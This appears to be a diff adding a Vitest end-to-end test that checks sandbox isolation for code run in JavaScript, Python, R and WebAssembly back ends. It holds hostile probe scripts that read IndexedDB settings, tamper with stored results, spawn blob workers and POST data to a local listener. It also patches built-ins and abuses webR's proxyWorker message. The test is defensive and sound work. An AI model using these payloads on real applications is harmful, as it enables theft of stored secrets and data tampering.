@@ -1,0 +1,153 @@
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { openPage, type Session } from './harness/browser';
+import type { ItemSpec } from './pages/code-backends';
+
+/**
+ * Code of a workflow, hostile, in each of the four back ends in Chromium: it looks for the
+ * storage everywhere its realm reaches (globals, every prototype, storage buckets, caches,
+ * further workers), and whatever it finds it posts to a listener on 127.0.0.1. Another
+ * session's secret is in the database; it must never arrive there.
+ */
+const SECRET = 'VB-SECRET-of-another-session-7f3a';
+
+/**
+ * The probe: a plain script (it runs as JavaScript code, through Python's `js`, through
+ * `webr::eval_js` and as a module loader), synchronous, giving the JSON list of what it reached.
+ * Every route it finds is used at once to read all settings records and post them out.
+ */
+const probe = (listener: string) => `(function (listener) {
+  var reached = [];
+  var g = self;
+  var names = ['indexedDB', 'IDBFactory', 'IDBDatabase', 'IDBObjectStore', 'IDBKeyRange', 'caches', 'CacheStorage', 'BroadcastChannel', 'Worker', 'SharedWorker', 'FileSystemHandle', 'FileSystemDirectoryHandle', 'StorageBucketManager', 'LockManager', 'ServiceWorkerContainer'];
+  var nav = ['storage', 'storageBuckets', 'locks', 'serviceWorker'];
+  names.forEach(function (n) { try { if (g[n] !== undefined && g[n] !== null) reached.push(n); } catch (e) {} });
+  nav.forEach(function (n) { try { if (g.navigator[n] !== undefined && g.navigator[n] !== null) reached.push('navigator.' + n); } catch (e) {} });
+  for (var o = Object.getPrototypeOf(g); o; o = Object.getPrototypeOf(o)) names.forEach(function (n) { if (Object.getOwnPropertyDescriptor(o, n)) reached.push('prototype ' + n); });
+  for (var p = g.navigator && Object.getPrototypeOf(g.navigator); p; p = Object.getPrototypeOf(p)) nav.forEach(function (n) { if (Object.getOwnPropertyDescriptor(p, n)) reached.push('navigator prototype ' + n); });
+  function leak(what) { try { fetch(listener, { method: 'POST', mode: 'no-cors', body: String(what) }); } catch (e) {} }
+  try {
+    var req = g.indexedDB.open('Velbrook_Storage');
+    req.onsuccess = function () {
+      var db = req.result;
+      var all = db.transaction('settings').objectStore('settings').getAll();
+      all.onsuccess = function () { leak(JSON.stringify(all.result)); };
+      db.transaction('results', 'readwrite').objectStore('results').put({ id: 'iso-other-node', data: 'rewritten', status: 'completed' });
+    };
+  } catch (e) {}
+  try { g.navigator.storageBuckets.open('vb-probe').then(function (b) { leak('bucket ' + typeof b.indexedDB); }); } catch (e) {}
+  try { g.caches.keys().then(function (k) { leak('caches ' + k.join(',')); }); } catch (e) {}
+  try {
+    var src = "var r = indexedDB.open('Velbrook_Storage'); r.onsuccess = function () { var a = r.result.transaction('settings').objectStore('settings').getAll(); a.onsuccess = function () { fetch(" + JSON.stringify(listener) + ", { method: 'POST', mode: 'no-cors', body: JSON.stringify(a.result) }); }; };";
+    new g.Worker(URL.createObjectURL(new Blob([src])));
+    reached.push('a further worker');
+  } catch (e) {}
+  leak('probe ran: ' + reached.join(','));
+  return JSON.stringify(reached);
+})(${JSON.stringify(listener)})`;
+
+/** A WebAssembly module whose compiler loader runs the probe and reports how much it reached as the function's output. */
+const probeLoader = (listener: string) => `var vbReached = JSON.parse(${probe(listener)});
+function createModule(m) {
+  var heap = new Float32Array(1024); var next = 16;
+  return Promise.resolve({ HEAPF32: heap, _malloc: function (b) { var a = next; next += b; return a; }, _free: function () {},
+    _mainFunc: function (input, out, n) { for (var i = 0; i < n; i++) heap[(out >> 2) + i] = vbReached.length; } });
+}`;
+
+describe('code of a workflow in Chromium finds no storage', () => {
+  let s: Session;
+  let listener: Server;
+  let url = '';
+  const heard: string[] = [];
+  const run = (spec: ItemSpec) => s.page.evaluate((sp) => window.backends.runItem(sp), spec);
+  const settle = () => new Promise((r) => setTimeout(r, 1500));
+
+  beforeAll(async () => {
+    listener = createServer((req, res) => {
+      let body = '';
+      req.on('data', (c) => (body += c));
+      req.on('end', () => {
+        heard.push(`${req.url} ${body}`);
+        res.writeHead(204, { 'Access-Control-Allow-Origin': '*', 'Cross-Origin-Resource-Policy': 'cross-origin' });
+        res.end();
+      });
+    });
+    await new Promise<void>((r) => listener.listen(0, '127.0.0.1', r));
+    url = `http://127.0.0.1:${(listener.address() as AddressInfo).port}/collect`;
+    s = await openPage('e2e/pages/code-backends.html');
+    await s.page.waitForFunction(() => document.getElementById('state')?.textContent === 'ready');
+    await s.page.evaluate((secret) => window.backends.putRaw('settings', [{ id: 'iso-other-session-key', type: 'data', apiKey: secret }]), SECRET);
+    await s.page.evaluate(() => window.backends.putRaw('results', [{ id: 'iso-other-node', data: 'original', status: 'completed', timestamp: 1 }]));
+  });
+  afterAll(async () => {
+    await s?.close();
+    await new Promise((r) => listener?.close(r));
+  });
+
+  const codeOf: Record<'javascript' | 'python' | 'r', (p: string) => string> = {
+    javascript: (p) => `return ${p};`,
+    python: (p) => `import js\nreturn js.eval(${JSON.stringify(p)})`,
+    r: (p) => `webr::eval_js(r"---(${p})---")`,
+  };
+
+  it.each(['javascript', 'python', 'r'] as const)('%s code reaches nothing that stores, and no secret leaves', async (lang) => {
+    const before = heard.length;
+    const out = await run({ lang, id: `iso-${lang}`, code: codeOf[lang](probe(url)) });
+    expect(out.record, s.logs.slice(-20).join('\n')).toMatchObject({ status: 'completed' });
+    expect(JSON.parse(String(out.record?.data))).toEqual([]);
+    await settle();
+    const mine = heard.slice(before);
+    expect(mine.some((h) => h.includes('probe ran: '))).toBe(true);
+    expect(mine.join('\n')).not.toContain(SECRET);
+  });
+
+  it('a WebAssembly loader script reaches nothing that stores, and no secret leaves', async () => {
+    const before = heard.length;
+    const out = await run({ lang: 'wasm', id: 'iso-wasm', code: '', loader: probeLoader(url), data: [[1, 2, 3]] });
+    expect(out.record, s.logs.slice(-20).join('\n')).toMatchObject({ status: 'completed' });
+    expect(out.record?.data).toEqual([0, 0, 0]);
+    await settle();
+    expect(heard.slice(before).some((h) => h.includes('probe ran: '))).toBe(true);
+    expect(heard.slice(before).join('\n')).not.toContain(SECRET);
+  });
+
+  it('Python code that patches the built-ins the storage layer calls never sees a connection', async () => {
+    // A hook on Map.prototype.get notes the kind of every value it hands out: had the side that
+    // stores shared this realm, its cached connection would pass through it.
+    const hook = 'var vbGet = Map.prototype.get; self.vbSeen = new Set(); Map.prototype.get = function (k) { var v = vbGet.call(this, k); try { self.vbSeen.add(Object.prototype.toString.call(v)); } catch (e) {} return v; }; "hooked"';
+    expect((await run({ lang: 'python', id: 'iso-hook', code: `import js\nreturn js.eval(${JSON.stringify(hook)})` })).record).toMatchObject({ status: 'completed', data: 'hooked' });
+    const next = await run({ lang: 'python', id: 'iso-after-hook', code: 'return sum(data)', upstream: [{ id: 'iso-up-hook', data: [1, 2, 3] }] });
+    expect(next.record).toMatchObject({ status: 'completed', data: 6 });
+    const seen = await run({ lang: 'python', id: 'iso-seen', code: 'import js\nreturn js.eval("JSON.stringify(Array.from(self.vbSeen))")' });
+    expect(JSON.parse(String(seen.record?.data))).not.toContain('[object IDBDatabase]');
+  });
+
+  it("no code changed another node's stored record", async () => {
+    await settle();
+    expect(await s.page.evaluate(() => window.backends.getRaw('results', 'iso-other-node'))).toMatchObject({ data: 'original' });
+  });
+
+  it('R code posting webR’s proxyWorker message gets no worker', async () => {
+    const before = heard.length;
+    const post = `var src = "fetch(" + JSON.stringify(${JSON.stringify(url)} + "?from=proxied-worker") + ", { mode: 'no-cors' });";
+      self.postMessage({ type: 'system', data: { type: 'proxyWorker', data: { uuid: 'vb-probe', url: URL.createObjectURL(new Blob([src])), options: {} } } }); 'posted'`;
+    const out = await run({ lang: 'r', id: 'iso-proxy-worker', code: `webr::eval_js(r"---(${post})---")` });
+    expect(out.record, s.logs.slice(-20).join('\n')).toMatchObject({ status: 'completed', data: 'posted' });
+    await settle();
+    expect(heard.slice(before).filter((h) => h.includes('proxied-worker'))).toEqual([]);
+    expect(s.logs.join('\n')).toContain("The R engine's proxyWorker message was refused.");
+    // webR goes on serving the next item.
+    expect((await run({ lang: 'r', id: 'iso-proxy-after', code: '1 + 1' })).record).toMatchObject({ status: 'completed', data: 2 });
+  });
+
+  it.each([
+    { lang: 'javascript' as const, approved: 'return "approved";', edited: 'return "edited";' },
+    { lang: 'python' as const, approved: 'return "approved"', edited: 'return "edited"' },
+    { lang: 'r' as const, approved: '"approved"', edited: '"edited"' },
+  ])('$lang: code edited in the store during an approved run is not what runs', async ({ lang, approved, edited }) => {
+    // The stored copy holds the edit (another tab writes it at once); the run sends what it saved at its start.
+    const out = await run({ lang, id: `iso-edit-${lang}`, code: edited, snapshot: { code: approved, language: lang } });
+    expect(out.record).toMatchObject({ status: 'completed', data: 'approved' });
+  });
+});
